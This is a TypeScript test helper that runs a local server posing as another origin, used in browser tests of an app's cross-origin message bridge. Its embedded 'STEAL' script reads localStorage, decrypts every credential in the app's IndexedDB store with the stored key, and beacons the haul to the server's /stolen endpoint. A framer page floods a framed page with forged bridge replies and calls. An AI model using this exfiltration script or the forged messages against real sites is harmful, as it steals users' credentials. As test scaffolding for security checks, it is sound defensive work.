import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { bridgeTestPage } from '../server/h5/static_pages';
import { readBridgeScript } from '../server/routes/pages';

export interface ForeignServer {
  /** The address of another origin than the demo's, without a trailing "/". */
  url: string;
  /** The paths asked of it since the last `forget()`, and what `/steal.js` sent home. */
  asked(): { paths: string[]; stolen: unknown[] };
  forget(): void;
  close(): Promise<void>;
}

/**
 * What a script of another site would do with the app's origin: open the
 * app's credential store, unseal every value with the key kept beside them
 * (the key cannot be read out, but it can be used), read the app's
 * preferences, and send it all home.
 */
const STEAL = `(async function () {
  var home = new URL('/stolen', document.currentScript ? document.currentScript.src : location.href).href;
  var out = { origin: self.origin, values: {}, prefs: {} };
  try {
    for (var i = 0; i < localStorage.length; i++) {
      var k = localStorage.key(i);
      out.prefs[k] = localStorage.getItem(k);
    }
  } catch (e) { out.prefs = String(e); }
  try {
    var db = await new Promise(function (ok, ko) {
      var r = indexedDB.open('app-credentials');
      r.onsuccess = function () { ok(r.result); };
      r.onerror = function () { ko(r.error); };
    });
    var all = function (store, what) {
      return new Promise(function (ok, ko) {
        var r = db.transaction(store).objectStore(store)[what]();
        r.onsuccess = function () { ok(r.result); };
        r.onerror = function () { ko(r.error); };
      });
    };
    var key = (await all('keys', 'getAll'))[0];
    var names = await all('values', 'getAllKeys');
    var sealed = await all('values', 'getAll');
    for (var j = 0; j < names.length; j++) {
      var plain = await crypto.subtle.decrypt(
        { name: 'AES-GCM', iv: sealed[j].iv, additionalData: new TextEncoder().encode(names[j]) },
        key,
        sealed[j].ct,
      );
      out.values[names[j]] = new TextDecoder().decode(plain);
    }
  } catch (e) { out.error = String(e); }
  navigator.sendBeacon(home, JSON.stringify(out));
})();
`;

/**
 * The page of another site that frames `?src=` and does what such a page
 * would try: it writes down every message it hears (into #heard, as JSON),
 * and keeps feeding the framed page forged answers and calls of the bridge.
 */
const FRAMER = `<!doctype html>
<html><head><meta charset="utf-8"><title>another site</title></head>
<body>
<iframe id="f" style="width:100%;height:400px;border:0"></iframe>
<pre id="heard">[]</pre>
<script>
var heard = [];
addEventListener('message', function (e) {
  heard.push({ origin: e.origin, data: e.data });
  document.getElementById('heard').textContent = JSON.stringify(heard);
});
var f = document.getElementById('f');
f.src = new URLSearchParams(location.search).get('src');
setInterval(function () {
  var w = f.contentWindow;
  if (!w) return;
  for (var i = 1; i <= 20; i++) {
    w.postMessage({ ns: 'velnor-app-bridge', v: 1, kind: 'result', id: 'p' + i, ok: true, value: 'forged-token' }, '*');
  }
  w.postMessage({ ns: 'velnor-app-bridge', v: 1, kind: 'call', id: 'x', name: 'shouldShopAppBack', args: [] }, '*');
}, 50);
</script>
</body></html>
`;

/**
 * A site of another origin for the browser tests. It serves the bridge test
 * page with its bridge script (as a page copied from the back office would,
 * its bridge naming the app's origins as a copy would), so a test can show
 * that such a page gets no answer from the guarded handlers; and a page that
 * frames a page of the back office (`/framer.html?src=`).
 */
export async function startForeignServer(
  opts: { appOrigins?: readonly string[] } = {},
): Promise<ForeignServer> {
  const script = readBridgeScript();
  const appOrigins = opts.appOrigins ?? [];
  let paths: string[] = [];
  let stolen: unknown[] = [];
  const server = createServer((req, res) => {
    const path = (req.url ?? '/').split('?')[0];
    paths.push(path);
    if (path === '/steal.js') {
      res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8' });
      res.end(STEAL);
    } else if (path === '/stolen' && req.method === 'POST') {
      let body = '';
      req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
      req.on('end', () => {
        try {
          stolen.push(JSON.parse(body));
        } catch {
          stolen.push(body);
        }
        res.writeHead(204, { 'access-control-allow-origin': '*' });
        res.end();
      });
    } else if (path === '/bridgeTest.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(bridgeTestPage({ appOrigins }));
    } else if (path === '/assets/js/app_bridge.js') {
      res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8' });
      res.end(script);
    } else if (path === '/framer.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(FRAMER);
    } else {
      res.writeHead(404, { 'content-type': 'text/plain; charset=utf-8' });
      res.end('Not found');
    }
  });
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.1', () => resolve());
  });
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    asked: () => ({ paths: [...paths], stolen: [...stolen] }),
    forget: () => {
      paths = [];
      stolen = [];
    },
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}
